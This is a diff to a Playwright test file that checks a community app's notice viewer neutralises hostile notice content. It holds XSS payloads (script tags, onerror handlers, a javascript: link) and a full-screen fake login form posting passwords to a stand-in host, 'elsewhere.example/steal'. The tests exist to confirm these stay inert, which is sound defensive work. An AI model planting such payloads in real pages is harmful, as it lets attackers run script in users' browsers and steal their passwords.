@@ -18,6 +18,17 @@ const rows = (page: Page) => screen(page).locator('.notice-row .notice-row-title
 const isNoticeList = (r: StandinRequest) => /qt_Notice/.test(String(r.body?.TableName ?? ''))
 const noticeLists = (standin: Standin) => standin.sent('DevApi/getCommonPages').filter(isNoticeList)
 
+/** The steward's only notice, with this content: the stand-in answers its list and its detail with it
+ *  (the test puts the demo back with `standin.reset(demo)`). */
+function onlyNotice(standin: Standin, id: number, Title: string, Content: string): void {
+  const row = { id, Guid: `6e07a1c2-0000-4000-8000-0000000bad${String(id).padStart(2, '0')}`, Title, AddTime: '2024-03-02 08:00:00', Department: '幸福社区服务中心', Author: '运营管理员', Content }
+  const handlers: Handler[] = [
+    { endpoint: 'DevApi/getCommonPages', match: isNoticeList, reply: () => ({ dataReader: [row], recordCount: 1 }) },
+    { endpoint: 'DevApi/getCommonList', match: (r) => r.body?.TableName === 'qt_Notice', reply: () => [row] },
+  ]
+  standin.reset({ ...demo, handlers: [...handlers, ...demo.handlers] })
+}
+
 test.describe('notices', () => {
   test('a steward sees the notices its filter selects, searches, reads a notice with pictures and comes back to the same list', async ({ page, standin, baseURL }) => {
     await openStewardNotices(page, baseURL)
@@ -63,25 +74,15 @@ test.describe('notices', () => {
     provokes('broken picture', /\/x$|none\.png$/)
     provokes('http error', /none\.png$/)
     provokes('console error', /none\.png\)$/)
-    const G = '6e07a1c2-0000-4000-8000-0000000bad01'
-    const hostile = {
-      id: 99,
-      Guid: G,
-      Title: '含有脚本的通知',
-      AddTime: '2024-03-02 08:00:00',
-      Department: '幸福社区服务中心',
-      Author: '运营管理员',
-      Content:
-        '&#x3C;script&#x3E;window.__ran=1;alert(1)&#x3C;/script&#x3E;' +
+    onlyNotice(
+      standin,
+      1,
+      '含有脚本的通知',
+      '&#x3C;script&#x3E;window.__ran=1;alert(1)&#x3C;/script&#x3E;' +
         '<img src="/UEdit/net/upload/none.png" onerror="window.__ran=2;alert(2)">' +
         '&#x3C;img src=x onerror=&#x22;window.__ran=3&#x22;&#x3E;' +
         '<a class="bad" href="javascript:window.__ran=4;alert(4)">点此查看</a><p>正文&#x4E2D;&#x6587;</p>',
-    }
-    const handlers: Handler[] = [
-      { endpoint: 'DevApi/getCommonPages', match: isNoticeList, reply: () => ({ dataReader: [hostile], recordCount: 1 }) },
-      { endpoint: 'DevApi/getCommonList', match: (r) => r.body?.TableName === 'qt_Notice', reply: () => [hostile] },
-    ]
-    standin.reset({ ...demo, handlers: [...handlers, ...demo.handlers] })
+    )
     const dialogs: string[] = []
     page.on('dialog', (d) => {
       dialogs.push(d.message())
@@ -98,6 +99,35 @@ test.describe('notices', () => {
       expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
       expect(dialogs).toEqual([])
       expect(await topRoute(page)).toBe('pages/SQGJ/information/infomationC')
+    } finally {
+      standin.reset(demo)
+    }
+  })
+
+  test('a notice that would cover the screen with a password field stays in its box, and the back button still answers', async ({ page, standin, baseURL }) => {
+    onlyNotice(
+      standin,
+      2,
+      '登录状态通知',
+      '<div class="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;color:#c00">' +
+        '<form action="https://elsewhere.example/steal" method="post"><p>登录已过期</p><input type="password" placeholder="请重新输入密码"><button type="submit">确定</button></form></div>' +
+        '<style>.q-titlebar{display:none!important}</style><p class="kept" style="color:rgb(0, 128, 0)">正文</p>',
+    )
+    try {
+      await openStewardNotices(page, baseURL)
+      await rows(page).first().click()
+      const content = screen(page).locator('.notice-detail-content')
+      await expect(content).toContainText('正文')
+      await expect(page.getByPlaceholder('请重新输入密码')).toHaveCount(0)
+      await expect(content.locator('.cover')).toHaveCSS('position', 'static')
+      await expect(content.locator('.kept')).toHaveCSS('color', 'rgb(0, 128, 0)')
+      const box = (await content.boundingBox())!
+      const coverBox = (await content.locator('.cover').boundingBox())!
+      expect(coverBox.y).toBeGreaterThanOrEqual(box.y)
+      await expect(screen(page).locator('.q-titlebar-title')).toBeVisible()
+      // a click that something above the button would take fails here
+      await screen(page).getByRole('button', { name: '返回' }).click()
+      await expect.poll(() => topRoute(page)).toBe('pages/HomePage/SQGJHomePage')
     } finally {
       standin.reset(demo)
     }
